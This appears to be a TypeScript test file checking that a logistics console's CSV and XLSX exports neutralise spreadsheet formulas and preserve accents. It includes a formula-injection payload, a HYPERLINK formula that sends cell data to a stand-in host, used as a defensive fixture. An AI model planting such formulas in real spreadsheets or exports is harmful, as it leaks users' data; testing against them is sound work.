import assert from "node:assert/strict";
import { describe, it } from "node:test";
import { inflateRawSync } from "node:zlib";
import { call, demoServerPerFile } from "../src/testing";

/** The files the console hands to a spreadsheet: texts stay texts, accents stay accents. */

const server = demoServerPerFile();
const FORMULA = '=HYPERLINK("http://x.example/?"&A1,"click")';

async function opsGet(path: string): Promise<Response> {
  const { headers } = await call(server.url, "POST", "/api/ops/auth/login", {
    body: { email: "despacho@demo.movelka.app", password: "demo1234" },
  });
  const token = /mvk_ops=([^;]+)/.exec(headers.get("set-cookie") ?? "")?.[1] ?? "";
  return fetch(`${server.url}${path}`, { headers: { cookie: `mvk_ops=${token}` } });
}

/** The entries of a zip file, read from its central directory. */
function unzip(file: Buffer): Map<string, string> {
  const entries = new Map<string, string>();
  const end = file.lastIndexOf(Buffer.from([0x50, 0x4b, 0x05, 0x06]));
  let at = file.readUInt32LE(end + 16);
  for (let i = 0; i < file.readUInt16LE(end + 10); i += 1) {
    const method = file.readUInt16LE(at + 10);
    const size = file.readUInt32LE(at + 20);
    const nameLength = file.readUInt16LE(at + 28);
    const skip = file.readUInt16LE(at + 30) + file.readUInt16LE(at + 32);
    const name = file.toString("utf8", at + 46, at + 46 + nameLength);
    const local = file.readUInt32LE(at + 42);
    const start = local + 30 + file.readUInt16LE(local + 26) + file.readUInt16LE(local + 28);
    const data = file.subarray(start, start + size);
    entries.set(name, (method === 8 ? inflateRawSync(data) : data).toString("utf8"));
    at += 46 + nameLength + skip;
  }
  return entries;
}

describe("the day's export as files", () => {
  async function typedFormula(): Promise<string> {
    const { guide } = await server.db.one<{ guide: string }>(
      "SELECT guide FROM shipments WHERE driver_id = 'drv-ve-carlos' ORDER BY seq LIMIT 1",
    );
    await server.db.run("UPDATE shipments SET received_by = ? WHERE guide = ?", FORMULA, guide);
    return guide;
  }

  it("writes a CSV that starts with the byte-order mark and carries a typed formula as text", async () => {
    const guide = await typedFormula();
    const answer = await opsGet("/api/ops/export");
    assert.equal(answer.status, 200);
    const bytes = Buffer.from(await answer.arrayBuffer());
    assert.deepEqual([...bytes.subarray(0, 3)], [0xef, 0xbb, 0xbf]);
    const text = bytes.toString("utf8").slice(1);
    const row = text.split("\r\n").find((line) => line.startsWith(`${guide},`)) ?? "";
    assert.ok(row.includes(`"'=HYPERLINK(""http://x.example/?""&A1,""click"")"`), row);
    assert.ok(row.includes("Carlos Pérez"));
  });

  it("writes the same rows as a workbook, the formula as a text cell", async () => {
    const guide = await typedFormula();
    const answer = await opsGet("/api/ops/export?format=xlsx");
    assert.equal(answer.status, 200);
    assert.equal(
      answer.headers.get("content-type"),
      "application/vnd.openxmlformats-officedocument.spreadsheetml.sheet",
    );
    assert.match(answer.headers.get("content-disposition") ?? "", /filename="movelka-\d{4}-\d{2}-\d{2}\.xlsx"/);
    const entries = unzip(Buffer.from(await answer.arrayBuffer()));
    const sheet = entries.get("xl/worksheets/sheet1.xml") ?? "";
    const texts = [...entries.values()].join("\n");
    assert.ok(sheet.length > 0, [...entries.keys()].join(", "));
    assert.doesNotMatch(sheet, /<f>/);
    assert.ok(texts.includes(`<t>${FORMULA.replace("&", "&amp;")}</t>`), "the formula is a shared text");
    assert.ok(texts.includes(guide) && texts.includes("Carlos Pérez") && texts.includes("guia"));
  });

  it("refuses a format it does not write", async () => {
    const answer = await opsGet("/api/ops/export?format=pdf");
    assert.equal(answer.status, 400);
  });

  it("offers the intake template with the mark, its header and an example row", async () => {
    const answer = await opsGet("/api/ops/shipments/template");
    assert.equal(answer.status, 200);
    const bytes = Buffer.from(await answer.arrayBuffer());
    assert.deepEqual([...bytes.subarray(0, 3)], [0xef, 0xbb, 0xbf]);
    const [header, example] = bytes.toString("utf8").slice(1).split("\r\n");
    assert.match(header ?? "", /^guia,destinatario,telefono,direccion,/);
    assert.match(example ?? "", /^MV-0001,Ana Rodríguez,.*,10\.4935,-66\.8579,CONTRAENTREGA,/);
  });
});
